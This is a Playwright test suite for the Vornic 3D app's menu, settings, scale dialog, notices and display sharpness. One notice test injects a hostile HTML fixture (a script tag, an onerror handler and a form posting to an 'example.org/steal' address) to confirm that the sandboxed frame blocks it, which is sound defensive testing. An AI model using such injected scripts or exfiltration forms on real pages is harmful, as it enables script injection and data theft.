/*
 * Drives the app's menu in a phone-sized Chromium page and checks what its buttons do to the view,
 * the overlay frame and the stored values. A test taps its way through the menu, then reads the
 * result from three places: the `#iabout` frame, the page's globals and the record of vibrations.
 * All tests share one browser but open a context of their own, so stored settings and notices do
 * not pass from one to the next. The notice tests also replace the two fetched notice pages with
 * route handlers, which must stand before the menu opening that is to see them.
 */
import type { BrowserContext, Page } from "playwright-core";
import type { Object3D } from "three";
import { afterAll, describe, expect, test } from "vitest";
import {
  type AppWindow,
  closeBrowser,
  goAhead,
  type OpenApp,
  openApp,
  overlayPage,
  pageGlobal,
  phoneContext,
  vibrations,
} from "./harness";
import { answerBox, boxText, openMenu, overlay, pick } from "./menuSteps";

afterAll(closeBrowser);

/**
 * Reads the computed style, so a frame hidden by a style sheet counts as hidden too. It looks once
 * and does not wait: await the change itself before calling it.
 */
const overlayShown = (page: Page) =>
  page.locator("#iabout").evaluate((frame) => getComputedStyle(frame).display !== "none");

/** The notice pages as the app fetches them, by default the ones it ships with. */
const NOTICE_PAGES = /\/notes\/(global|vornic)\.html$/;

/** A phone with Vornic open past the start page, the view built; notice pages answered by `notices` if given. */
async function ready(notices?: { global: string; app: string } | null): Promise<OpenApp> {
  // The context is made here, not by `openApp`, so that the notice routes are in place before the
  // page sends its first request.
  const context = await phoneContext();
  // Null and undefined differ: leaving `notices` out keeps the shipped pages, while null goes on
  // to `routeNotices` and makes both pages answer 404.
  if (notices !== undefined) await routeNotices(context, notices);
  const app = await openApp({ context });
  await goAhead(app.page);
  const close = app.close;
  return {
    ...app,
    // Stands after `...app` so that it replaces the spread `close`, which leaves a context it was
    // handed open. The page closes first, then the context.
    async close() {
      await close();
      await context.close();
    },
  };
}

/** Answers the notice pages with these texts, or with "404 Not Found" for null. */
async function routeNotices(context: BrowserContext, notices: { global: string; app: string } | null) {
  // Drops the handler of an earlier call, so a test can change the notices halfway through without
  // opening the page again.
  await context.unroute(NOTICE_PAGES);
  await context.route(NOTICE_PAGES, (route) => {
    if (!notices) return route.fulfill({ status: 404, body: "" });
    // The pattern lets two file names through, so whatever is not global.html is the app's own
    // page.
    const isGlobal = route.request().url().endsWith("global.html");
    return route.fulfill({ contentType: "text/html", body: isGlobal ? notices.global : notices.app });
  });
}

/**
 * `textContent` waits for the note to appear, so this serves as the wait as well. Calling it where
 * no note comes runs into the timeout.
 */
const noteText = (page: Page) => page.locator(".vornic-note").textContent();

/**
 * Takes the four values in one evaluation, so they belong to the same moment. The view must
 * already be built, as it is after `ready`.
 */
const scriptState = (page: Page) =>
  page.evaluate(() => {
    const w = window as unknown as AppWindow;
    // Counts the entries instead of asking whether there is one, so an axis listed twice would
    // show as 2.
    return {
      axes: w.s_cene!.children.filter((child: Object3D) => child === w.e_je).length,
      light: w.s_cene!.children.includes(w.bulbLight!),
      blight: w.blight,
      lightOpacity: document.getElementById("slight")!.style.opacity,
    };
  });

test("the menu shows over the view without a frame of its own, with its buttons in order; Close Menu closes it", async () => {
  const app = await ready();
  await openMenu(app.page);
  expect(await pageGlobal(app.page, "actualwindow")).toBe("menu");
  const frame = app.page.locator("#iabout");
  expect(await frame.evaluate((f) => [getComputedStyle(f).borderStyle, getComputedStyle(f).backgroundColor])).toEqual([
    "none",
    "rgba(0, 0, 0, 0)",
  ]);
  expect(await overlay(app.page).getByRole("button").allTextContents()).toEqual([
    "Open Project",
    "Save Project",
    "New Project ?",
    "Delete Project",
    "Export Project",
    "Share Link",
    "Import Project",
    "Export Model",
    "Open Example",
    "About",
    "Notification",
    "Quick Vr Tipx & Command Instructions",
    "Settings",
    "Close Menu",
    "Exit Application",
  ]);
  // The record runs from page load and already holds what came before this tap; slicing from the
  // earlier count leaves the tap's own vibrations. The one entry "80,80" is a single pattern of
  // two numbers.
  const before = (await vibrations(app.page)).length;
  await overlay(app.page).getByRole("button", { name: "Close Menu" }).tap();
  await frame.waitFor({ state: "hidden" });
  expect((await vibrations(app.page)).slice(before)).toEqual(["80,80"]);
  // The menu took the frame's border away; closing must give it back for the pages shown there
  // next. The screen state, by contrast, stays "menu" after Close Menu.
  expect(await frame.evaluate((f) => getComputedStyle(f).borderStyle)).toBe("solid");
  expect(await pageGlobal(app.page, "actualwindow")).toBe("menu");
  expect(app.errors).toEqual([]);
  await app.close();
});

test("in full-screen mode the menu is refused with a note", async () => {
  const app = await ready();
  await app.page.evaluate(() => {
    // Sets the flag alone, without entering real full screen: the refusal is expected to follow
    // from the page's own state.
    (window as unknown as AppWindow).bfullscreen = true;
  });
  await app.page.locator("#omenu").tap();
  expect(await noteText(app.page)).toBe("You need to Exit Full Screen Mode");
  expect(await overlayShown(app.page)).toBe(false);
  expect(await pageGlobal(app.page, "actualwindow")).toBe("main");
  await app.close();
});

test("settings: axis hidden twice and shown once is one axis; light off, then the light button puts it on", async () => {
  const app = await ready();
  // Picks one entry of the settings list. `exact` matters because role names otherwise match by
  // substring and without regard to case. Waiting until the list is detached ensures that the next
  // `dialog[open]` finds the new list, not the old one.
  const setting = async (item: string) => {
    await pick(app.page, "Settings");
    const list = app.page.locator("dialog[open]");
    expect(await list.locator(".vornic-list-title").textContent()).toBe("Settings:");
    await list.getByRole("button", { name: item, exact: true }).tap();
    await list.waitFor({ state: "detached" });
  };
  expect((await scriptState(app.page)).axes).toBe(1);
  await setting("Hide Axis");
  await setting("Hide Axis");
  expect((await scriptState(app.page)).axes).toBe(0);
  await setting("Show Axis");
  expect((await scriptState(app.page)).axes).toBe(1);

  await setting("Set Light Off");
  // Light off shows in three places at once: the lamp leaves the scene, `blight` turns false and
  // the button fades to 0.3. The button and the list must both bring all three back.
  expect(await scriptState(app.page)).toMatchObject({ light: false, blight: false, lightOpacity: "0.3" });
  await app.page.locator("#slight").tap();
  expect(await scriptState(app.page)).toMatchObject({ light: true, blight: true, lightOpacity: "1" });
  await setting("Set Light Off");
  await setting("Set Light On");
  expect(await scriptState(app.page)).toMatchObject({ light: true, blight: true, lightOpacity: "1" });
  expect(app.errors).toEqual([]);
  await app.close();
});

// Fractions and negative numbers are taken as typed. "big" is no number, so the scale stays at the
// 1 it started with and the dialog still closes.
test.each([
  ["2", 2],
  ["0.5", 0.5],
  ["-1.5", -1.5],
  ["big", 1],
])("the scale dialog with %j leaves the view at scale %s and closes", async (typed, scale) => {
  const app = await ready();
  await pick(app.page, "Settings");
  await app.page.locator("dialog[open]").getByRole("button", { name: "Set Scale" }).tap();
  const field = overlay(app.page).getByRole("textbox");
  expect(await field.inputValue()).toBe("1");
  await field.fill(typed);
  await overlay(app.page).getByRole("button", { name: "Set Scale" }).tap();
  await app.page.locator("#iabout").waitFor({ state: "hidden" });
  const view = await app.page.evaluate(() => {
    const w = window as unknown as AppWindow;
    return { s_cale: w.s_cale, x: w.scene.scale.x, z: w.scene.scale.z };
  });
  expect(view).toEqual({ s_cale: scale, x: scale, z: scale });
  // The "big" row ends at scale 1 and is left out here, as `noteText` would wait for a note that
  // this test does not expect.
  if (scale !== 1) expect(await noteText(app.page)).toBe(`Scale: 1:${scale}`);
  await app.close();
});

test("the scale dialog's Cancel closes it and changes nothing", async () => {
  const app = await ready();
  await pick(app.page, "Settings");
  await app.page.locator("dialog[open]").getByRole("button", { name: "Set Scale" }).tap();
  await overlay(app.page).getByRole("textbox").fill("4");
  await overlay(app.page).getByRole("button", { name: "Cancel" }).tap();
  await app.page.locator("#iabout").waitFor({ state: "hidden" });
  expect(await pageGlobal(app.page, "s_cale")).toBe(1);
  await app.close();
});

test("the voice-command help and New Project show their messages", async () => {
  const app = await ready();
  await pick(app.page, "Quick Vr Tipx & Command Instructions");
  const help = await boxText(app.page);
  expect(help).toContain("VOICE COMMAND INSTRUCTIONS:");
  expect(help).toContain('-Exit Virtual mode ...... "Exit" or "Cut"');
  await answerBox(app.page, "OK");
  // The first box must be answered before the menu can be used for the next pick.
  await pick(app.page, "New Project ?");
  expect(await boxText(app.page)).toMatch(/^To start new project:\n\nSave your actual project/);
  await answerBox(app.page, "OK");
  expect(await overlayShown(app.page)).toBe(false);
  await app.close();
});

test("About shows the about page; its picture closes it and the screen state is main again", async () => {
  const app = await ready();
  await pick(app.page, "About");
  await expect.poll(() => pageGlobal(app.page, "actualwindow")).toBe("about");
  const about = overlay(app.page);
  // `[\s\S]*` also spans line breaks, so the two names may stand in different paragraphs, but
  // three.js must come first.
  await expect.poll(() => about.locator("body").textContent()).toMatch(/three\.js[\s\S]*CodeMirror/);
  expect(await app.page.locator("#iabout").evaluate((f) => getComputedStyle(f).borderStyle)).toBe("solid");
  const picture = about.getByRole("button", { name: "Close" });
  expect(await picture.boundingBox()).toMatchObject({ width: 200, height: 150 });
  await picture.tap();
  await app.page.locator("#iabout").waitFor({ state: "hidden" });
  // Differs from Close Menu, which leaves the state at "menu": closing the about page sets it back
  // to "main".
  expect(await pageGlobal(app.page, "actualwindow")).toBe("main");
  expect(app.errors).toEqual([]);
  await app.close();
});

test("Open Example opens the editor with the examples; Set Scene Theme shows the theme page", async () => {
  const app = await ready();
  await pick(app.page, "Open Example");
  await expect.poll(() => pageGlobal(app.page, "bedi")).toBe(true);
  expect(await overlayShown(app.page)).toBe(false);
  await app.page.locator("dialog[open].vornic-list").waitFor();
  // Escape dismisses the list of examples; the tap on `#oedi` then closes the editor, which the
  // example had opened, before the menu is used again.
  await app.page.keyboard.press("Escape");
  await app.page.locator("#oedi").tap();
  await pick(app.page, "Settings");
  await app.page.locator("dialog[open]").getByRole("button", { name: "Set Scene Theme" }).tap();
  await expect.poll(() => overlayPage(app.page)).toBe("settheme.html");
  expect(await overlayShown(app.page)).toBe(true);
  expect(app.errors).toEqual([]);
  await app.close();
});

test("Exit Application shows and speaks a farewell and closes the app 2500 ms later", async () => {
  const app = await ready();
  await app.page.evaluate(() => {
    const w = window as unknown as { __spoken: string[] };
    w.__spoken = [];
    // Replaces speech with a recorder, so the test needs no voice and can compare the spoken text
    // with the note.
    speechSynthesis.speak = (utterance: SpeechSynthesisUtterance) => void w.__spoken.push(utterance.text);
  });
  await openMenu(app.page);
  const before = (await vibrations(app.page)).length;
  // The page's clock from here on, so that the 2500 ms need not be waited for.
  await app.page.clock.install();
  await overlay(app.page).getByRole("button", { name: "Exit Application" }).tap();
  const farewell = await noteText(app.page);
  // The wording is left open: it need only be non-empty and, below, the same as what was spoken.
  expect(farewell).toBeTruthy();
  expect((await vibrations(app.page)).slice(before)).toEqual(["100,30", "100,30"]);
  expect(await pageGlobal(app.page, "__spoken")).toEqual([farewell]);
  // Fires the timers due within 2500 ms at once. This reaches the closing timer because the clock
  // was installed before the tap that starts it.
  await app.page.clock.runFor(2500);
  await app.page.getByText("Vornic is closed").waitFor({ timeout: 4000 });
  await app.close();
});

describe("notices", () => {
  // The end markers are part of the format, down to the three spaces before `<p id="the_end">` and
  // the space in the app page's `the end`. Keep them when changing the texts.
  const GLOBAL = '<div id="notificacion_global"><p>For every app</p></div>   <p id="the_end">.</p>';
  const APP = '<div id="vornic"><p>For Vornic</p><span id="the end">.</span></div>';
  /**
   * The notice view has no close of its own; the back key closes it, once the notice shows. The sandboxed
   * notice runs in a frame process of its own: closing it before its document is up swaps the frame back while
   * playwright-core is still taking over the new process, and its frame bookkeeping then throws an unhandled
   * "Assertion error" (FrameManager.frameAttached) although the app did nothing wrong.
   */
  const closeNotice = async (page: Page) => {
    await overlay(page).locator("base[target=_blank]").waitFor({ state: "attached" });
    await page.evaluate(() => (window as unknown as { closeiframe(): void }).closeiframe());
  };
  // Gives the name of the button's running animation: "news" while it blinks, "none" otherwise.
  const blinking = (page: Page) =>
    overlay(page)
      .getByRole("button", { name: "Notification" })
      .evaluate((button) => getComputedStyle(button).animationName);

  test("the first opening stores the notice and blinks; a second with the same pages changes nothing", async () => {
    const app = await ready();
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("news");
    const stored = await app.page.evaluate(() => localStorage.getItem("vornic nota"));
    expect(stored).toContain('<div id="vornic">');
    expect(await app.page.evaluate(() => localStorage.getItem("notaa"))).toBe("true");
    await overlay(app.page).getByRole("button", { name: "Close Menu" }).tap();
    await openMenu(app.page);
    // Closing the menu does not count as reading: the button blinks until the notice itself is
    // opened, which sets `notaa` to "false".
    expect(await blinking(app.page)).toBe("news");
    expect(await app.page.evaluate(() => localStorage.getItem("vornic nota"))).toBe(stored);

    await overlay(app.page).getByRole("button", { name: "Notification" }).tap();
    await expect.poll(() => overlay(app.page).locator("body").textContent()).toContain("Save your script");
    expect(await app.page.evaluate(() => localStorage.getItem("notaa"))).toBe("false");
    await closeNotice(app.page);
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("none");
    await app.close();
  });

  test("a changed page makes the button blink again", async () => {
    const context = await phoneContext();
    await routeNotices(context, { global: GLOBAL, app: APP });
    const app = await openApp({ context });
    await goAhead(app.page);
    await app.page.evaluate(() => {
      // Marks the notice as read before any is stored, so the blinking that follows must come from
      // the newly fetched pages and not from a leftover flag.
      localStorage.setItem("notaa", "false");
    });
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("news");
    await overlay(app.page).getByRole("button", { name: "Notification" }).tap();
    await closeNotice(app.page);
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("none");
    // Swaps the app page's text while the page stays open. The menu is then closed and opened
    // again, since it is an opening that picks up the change.
    await routeNotices(context, { global: GLOBAL, app: APP.replace("For Vornic", "Version 2") });
    await overlay(app.page).getByRole("button", { name: "Close Menu" }).tap();
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("news");
    await app.close();
    // `openApp` was handed this context, so `app.close()` closes just the page.
    await context.close();
  });

  // Both pages answer 404, so nothing is stored and the button stays still; the placeholder text
  // then shows in the overlay.
  test("Notification before any notice was stored shows No notes jet; pages that fail change nothing", async () => {
    const app = await ready(null);
    await openMenu(app.page);
    expect(await blinking(app.page)).toBe("none");
    expect(await app.page.evaluate(() => localStorage.getItem("vornic nota"))).toBeNull();
    await overlay(app.page).getByRole("button", { name: "Notification" }).tap();
    await expect.poll(() => overlay(app.page).locator("body").textContent()).toBe("No notes jet");
    expect(await overlayShown(app.page)).toBe(true);
    expect(await pageGlobal(app.page, "actualwindow")).toBe("menu");
    await app.close();
  });

  test("the separator stands between the fragments, also when the global one is empty", async () => {
    const app = await ready({ global: '<div id="notificacion_global">   <p id="the_end">.</p>', app: APP });
    await pick(app.page, "Notification");
    // 51 dots of separator, then "For Vornic", then the single dot from the app page's end marker.
    await expect.poll(() => overlay(app.page).locator("body").textContent()).toBe(`${".".repeat(51)}For Vornic.`);
    const html = await overlay(app.page).locator("body").innerHTML();
    // The global fragment stops before its end marker and leaves its `div` open, so the separator
    // and the app's `div` are parsed as its children.
    expect(html).toMatch(/^<div id="notificacion_global"><br><br>\.{51}<br><br><div id="vornic">/);
    await app.close();
  });

  test("a notice holding scripts, handlers and a form runs none of them; its links open apart", async () => {
    // Each part would leave a trace if it ran: the script and the image's handler set `__ran` on
    // the top window, the message asks for the overlay to close, and the form would request an
    // address containing "steal".
    const hostile = [
      '<div id="notificacion_global">',
      '<script>top.__ran = "script"; parent.postMessage({ name: "closemen" }, "*");</script>',
      '<img src="data:," onerror="top.__ran = \'handler\'">',
      '<form action="https://example.org/steal"><input name="q" value="x"><button id="send">Send</button></form>',
      '<a id="link" href="https://example.org/news">News</a>',
      '</div>   <p id="the_end">.</p>',
    ].join("");
    const app = await ready({ global: hostile, app: APP });
    await pick(app.page, "Notification");
    const notice = overlay(app.page);
    await notice.getByRole("link", { name: "News" }).waitFor();
    // An absence cannot be polled for, so the page gets 200 ms in which a script or handler could
    // have left its mark.
    await app.page.waitForTimeout(200);
    expect(await pageGlobal(app.page, "__ran")).toBeUndefined();
    expect(await overlayShown(app.page)).toBe(true);
    const requests: string[] = [];
    app.page.on("request", (request) => requests.push(request.url()));
    await notice.getByRole("button", { name: "Send" }).tap();
    await app.page.waitForTimeout(200);
    expect(requests.filter((url) => url.includes("steal"))).toEqual([]);
    // Links open apart from the app: a new browsing context, outside the sandbox.
    expect(await notice.locator("base").getAttribute("target")).toBe("_blank");
    // Without `allow-scripts` and `allow-forms` the frame runs no script and submits no form. The
    // two popup permissions let links open, and open as ordinary pages without these limits.
    expect(await app.page.locator("#iabout").getAttribute("sandbox")).toBe(
      "allow-popups allow-popups-to-escape-sandbox",
    );
    // The browser reports what it blocked as console errors, which land in `app.errors`. Those are
    // expected here; any other error still fails the test.
    expect(app.errors.filter((error) => !/Content Security Policy|sandbox/i.test(error))).toEqual([]);
    await app.close();
  });
});

test('"Sharp view" draws two drawing pixels per page pixel on a phone of three, is kept, and stays 1 in the stereo view', async () => {
  const context = await phoneContext({ deviceScaleFactor: 3 });
  const app = await openApp({ context });
  await goAhead(app.page);
  // Returns the pixel ratio, the width of the drawing buffer and the width on the page. At ratio 2
  // a canvas 360 wide on the page has a buffer of 720.
  const drawing = () =>
    app.page.evaluate(() => {
      const renderer = (window as unknown as AppWindow).renderer!;
      return [renderer.getPixelRatio(), renderer.domElement.width, renderer.domElement.clientWidth];
    });
  // The phone has three device pixels per page pixel, yet the view starts at 1; with the setting
  // on it goes to 2, not 3.
  expect(await drawing()).toEqual([1, 360, 360]);
  await pick(app.page, "Settings");
  await app.page.locator("dialog[open]").getByRole("button", { name: "Sharp view" }).tap();
  expect(await noteText(app.page)).toBe("Sharp view on");
  expect(await drawing()).toEqual([2, 720, 360]);

  // A reload returns to the start page, so the view has to be built again, and must take up the
  // kept setting.
  await app.page.reload();
  await goAhead(app.page);
  expect(await drawing()).toEqual([2, 720, 360]);
  // A picture stays twice the view in page pixels.
  const [download] = await Promise.all([app.page.waitForEvent("download"), app.page.locator("#tkpic").tap()]);
  expect(download.suggestedFilename()).toMatch(/\.png$/);
  // Taking the picture must leave the view's own ratio and size as they were.
  expect(await drawing()).toEqual([2, 720, 360]);
  await app.page.locator("#ovrs").tap();
  expect((await drawing())[0]).toBe(1);
  await app.page.evaluate(() => history.back());
  // `history.back()` returns before the navigation has happened, so the return from stereo to
  // ratio 2 is polled.
  await expect.poll(async () => (await drawing())[0]).toBe(2);
  expect(app.errors).toEqual([]);
  await app.close();
  await context.close();
});
